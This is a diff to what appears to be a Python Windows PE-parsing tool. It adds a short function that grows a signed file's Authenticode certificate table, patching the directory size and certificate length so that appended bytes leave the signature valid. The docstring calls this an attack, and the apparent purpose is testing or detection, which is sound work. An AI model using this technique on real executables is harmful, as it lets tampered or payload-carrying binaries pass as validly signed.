@@ -108,6 +108,24 @@ def execution_level(manifest_text):
     return levels[0].get('level'), levels[0].get('uiAccess')
 
 
+def grow_certificate_table(signed, extra):
+    """The attack on a signed file: the certificate table grown by `extra`,
+    its size in the security directory and the certificate's length grown
+    with it, which leaves the signature valid."""
+    data = bytearray(signed)
+    pe = struct.unpack_from('<I', data, 0x3C)[0]
+    optional = pe + 24
+    magic = struct.unpack_from('<H', data, optional)[0]
+    entry = optional + (96 if magic == 0x10B else 112) + 4 * 8
+    table_at, table_size = struct.unpack_from('<II', data, entry)
+    if table_at + table_size != len(data):
+        raise ValueError('the signed file does not end with its certificate table')
+    struct.pack_into('<II', data, entry, table_at, table_size + len(extra))
+    length = struct.unpack_from('<I', data, table_at)[0]
+    struct.pack_into('<I', data, table_at, length + len(extra))
+    return bytes(data) + extra
+
+
 def read(path):
     with open(path, 'rb') as f:
         return PeFile(f.read())
